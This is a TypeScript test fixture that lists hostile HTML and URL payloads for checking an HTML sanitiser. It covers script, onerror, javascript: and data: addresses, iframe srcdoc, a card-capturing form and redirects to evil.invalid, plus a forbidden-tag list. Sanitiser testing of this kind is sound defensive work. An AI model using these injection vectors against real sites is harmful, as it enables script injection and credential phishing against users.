/** Marks every payload sets on the page when it runs; a case holds while it stays unset. */
const RAN = "window.top.__hostile='ran'"

/** Text each payload carries, which must still show. */
export const VISIBLE = '可见文字'

/** Hostile HTML, each with its visible text. */
export const HTML_PAYLOADS: [name: string, html: string][] = [
  ['script', `<script>${RAN}</script><p>${VISIBLE}</p>`],
  ['img onerror', `<img src="x" onerror="${RAN}"><p>${VISIBLE}</p>`],
  ['javascript: link', `<a href="javascript:${RAN}">${VISIBLE}</a>`],
  ['iframe srcdoc', `<iframe srcdoc="<script>${RAN}</script>"></iframe><p>${VISIBLE}</p>`],
  ['svg with an event', `<svg onload="${RAN}"><circle r="5"></circle></svg><p>${VISIBLE}</p>`],
  ['form', `<form action="https://evil.invalid/"><input name="card"><button>提交</button></form><p>${VISIBLE}</p>`],
  ['meta refresh, base', `<meta http-equiv="refresh" content="0;url=https://evil.invalid/"><base href="https://evil.invalid/"><p>${VISIBLE}</p>`],
  ['style, link', `<style>body{display:none}</style><link rel="stylesheet" href="https://evil.invalid/x.css"><p>${VISIBLE}</p>`],
  ['full-screen fixed box', `<div style="position:fixed;inset:0;z-index:99999;background:red">${VISIBLE}</div>`],
  ['200 KB of unclosed tags', `<p>${VISIBLE}</p>` + '<div><span><b>'.repeat(200_000 / 15)],
]

/** Hostile addresses of a video or a web page. */
export const URL_PAYLOADS: [name: string, url: string][] = [
  ['javascript: address', `javascript:${RAN}`],
  ['data: address', `data:text/html,<script>${RAN}</script>`],
]

/** What may never come out of the sanitiser inside a box of server HTML. */
export const FORBIDDEN_IN_BOX = 'script, iframe, frame, object, embed, form, input, style, link, meta, base'
